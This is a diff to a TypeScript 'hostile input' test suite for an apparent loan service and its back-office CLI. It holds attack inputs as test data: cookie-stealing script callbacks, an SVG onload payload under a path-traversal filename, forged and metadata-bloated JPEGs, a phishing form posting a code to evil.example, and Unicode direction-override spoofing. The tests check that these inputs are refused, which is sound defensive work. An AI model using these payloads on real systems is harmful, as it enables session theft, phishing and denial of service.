@@ -10,6 +10,8 @@ import { BAD_CALLBACK_TEXT, TEXT } from './envelope';
 import { FAILURE_TEXT } from './failures';
 import { callAction, DEMO, logIn, makeJpeg, multipartBody, photoParts, startTestService, type FormPart, type TestService } from './test-support';
 import { UPLOAD_TEXT } from './upload';
+import { COMMANDS } from './admin/commands';
+import { runAdmin } from './admin/run';
 
 let service: TestService;
 /** 张伟, whose pending contract and card the rows go after; 李娜, logged in as the one who sends them. */
@@ -62,6 +64,17 @@ const CROSS_SITE = { 'sec-fetch-site': 'cross-site', 'sec-fetch-mode': 'no-cors'
 const NEW_CARD = { bank_account: '6214830212345678', bank_name: '招商银行', bank_number: '13900000001' };
 const deep = (levels: number) => JSON.parse(`${'{"a":'.repeat(levels)}1${'}'.repeat(levels)}`);
 const photo = makeJpeg(32, 32);
+/** An APP1 segment of `size` bytes, as a camera writes its EXIF. */
+const metadata = (size: number) => Buffer.concat([Buffer.from([0xff, 0xe1, (size + 2) >> 8, (size + 2) & 0xff]), Buffer.alloc(size, 0x41)]);
+const withMetadata = (image: Buffer, segments: number) => Buffer.concat([image.subarray(0, 2), ...Array.from({ length: segments }, () => metadata(65_000)), image.subarray(2)]);
+/** A 640 × 480 photo whose frame header claims 4096 × 4096. */
+function claiming4096(image: Buffer): Buffer {
+  const copy = Buffer.from(image);
+  const sof = copy.indexOf(Buffer.from([0xff, 0xc0]));
+  copy.writeUInt16BE(4096, sof + 5);
+  copy.writeUInt16BE(4096, sof + 7);
+  return copy;
+}
 
 const rows: [string, () => Promise<Answer>, number, string][] = [
   ['a callback that is a script', () => envelope('x5callback=alert(document.cookie)//&action=NewCheckVersion&params={}'), 400, BAD_CALLBACK_TEXT],
@@ -86,6 +99,8 @@ const rows: [string, () => Promise<Answer>, number, string][] = [
   ['another site uploading a photo', () => ownPhoto(photoParts(photo), CROSS_SITE), 403, TEXT.foreignRequest],
   ["a photo for the other's contract", () => uploadAs(liNa.cookie, { userid: zhang.userId, loanContractId: zhang.contractId }, photoParts(photo)), 200, UPLOAD_TEXT.notOwner],
   ['a 23-byte JPEG header followed by a script', () => ownPhoto(photoParts(Buffer.from('ffd8ffe000104a46494600010100000100013c7363', 'hex'))), 200, UPLOAD_TEXT.notJpeg],
+  ['a photo carrying 6.5 MB of metadata', () => ownPhoto(photoParts(withMetadata(photo, 100))), 200, UPLOAD_TEXT.tooMuchMetadata],
+  ['a frame header claiming 4096 × 4096 over 640 × 480 data', () => ownPhoto(photoParts(claiming4096(makeJpeg(640, 480, 80, 'gradient')))), 200, UPLOAD_TEXT.incomplete],
   ['two photo parts', () => ownPhoto([...photoParts(photo), { name: 'fileAddPic', filename: 'b.jpg', content: photo }]), 200, UPLOAD_TEXT.onePhoto],
   ['a photo named like a path', () => ownPhoto(photoParts(Buffer.from('<svg onload=alert(1)>'), '../../../app/index.html')), 200, UPLOAD_TEXT.notJpeg],
   ['an upload of another media type', () => service.app.inject({ method: 'POST', url: UPLOAD_PATH, headers: { cookie: zhang.cookie, 'content-type': 'text/xml' }, payload: '<a/>' }), 415, UPLOAD_TEXT.badRequest],
@@ -106,6 +121,26 @@ describe('hostile input', () => {
     expect((await callAction(service.app, 'CheckVersion', { platform: 'android' })).result.error_code).toBe('0');
   });
 
+  it.each<[string, string[], RegExp]>([
+    ['a message body with a form that asks for the code', ['message', 'add', '--head', '通知', '--body', '<form action="https://evil.example/"><input name="code"></form>'], /<form> is not allowed/],
+    ['a message body that hides the app', ['message', 'add', '--head', '通知', '--body', '<style>body{display:none}</style>'], /<style> is not allowed/],
+    ['a message link to another site over http', ['message', 'add', '--head', '通知', '--body', '<a href="http://evil.example/">领奖</a>'], /an https address/],
+    ['a message head with a handler', ['message', 'add', '--head', '<b onclick="steal()">通知</b>', '--body', '内容'], /must not carry the attribute onclick/],
+    ['a message head turned around by U+202E', ['message', 'add', '--head', '客服\u202e0808-008-004', '--body', '内容'], /U\+202E/],
+    ['an operator name with a zero-width space', ['message', 'add', '--head', '通知', '--body', '内容', '--by', '周\u200b敏'], /U\+200B/],
+    ['a repayment of nothing', ['repayment', 'record', '--contract', 'TVL0010000108', '--period', '7', '--amount', '0'], /--amount must be an amount in yuan/],
+    ['a repayment of a thousandth of a yuan', ['repayment', 'record', '--contract', 'TVL0010000108', '--period', '7', '--amount', '1.234'], /--amount must be an amount in yuan/],
+    ['a repayment on a day that does not exist', ['repayment', 'record', '--contract', 'TVL0010000108', '--period', '7', '--amount', '460', '--at', '2024-02-30'], /--at must be a date/],
+    ['a browser version the service does not serve', ['version', 'publish', '--platform', 'browser', '--version', '20990101001', '--url', 'https://www.tevaro.com/', '--message', '更新'], /--version for browser must be/],
+  ])('the back office refuses %s as a wrong call, with its usage, changing nothing', async (_, argv, reason) => {
+    const err: string[] = [];
+    const open = async () => ({ context: { db: service.database.kysely, sms: service.sms, now: service.clock.now }, close: async () => {} });
+    const status = await runAdmin(COMMANDS, argv, { out: () => undefined, err: (text) => void err.push(text) }, open);
+    expect(status).toBe(2);
+    expect(err.join('')).toMatch(reason);
+    expect(err.join('')).toContain(`Usage: npm run admin -- ${argv[0]} ${argv[1]}`);
+  });
+
   it("left the customer's session, contract, photos and card as they were", async () => {
     const db = service.database.kysely;
     expect((await callAction(service.app, 'PendingContractInfo', { user_id: zhang.userId }, { cookie: zhang.cookie })).result.error_code).toBe('0');
@@ -114,5 +149,7 @@ describe('hostile input', () => {
     // Another site's code request sent nothing.
     expect(await db.selectFrom('sms_codes').select('id').where('mobile', '=', DEMO.liuYang.mobile).execute()).toEqual([]);
     expect(await db.selectFrom('bank_change_requests').select('id').where('customer_id', '=', Number(zhang.userId)).execute()).toEqual([]);
+    // Nor did the back office's wrong calls: each change it makes is in the audit trail.
+    expect(await db.selectFrom('audit_log').select('id').execute()).toEqual([]);
   });
 });
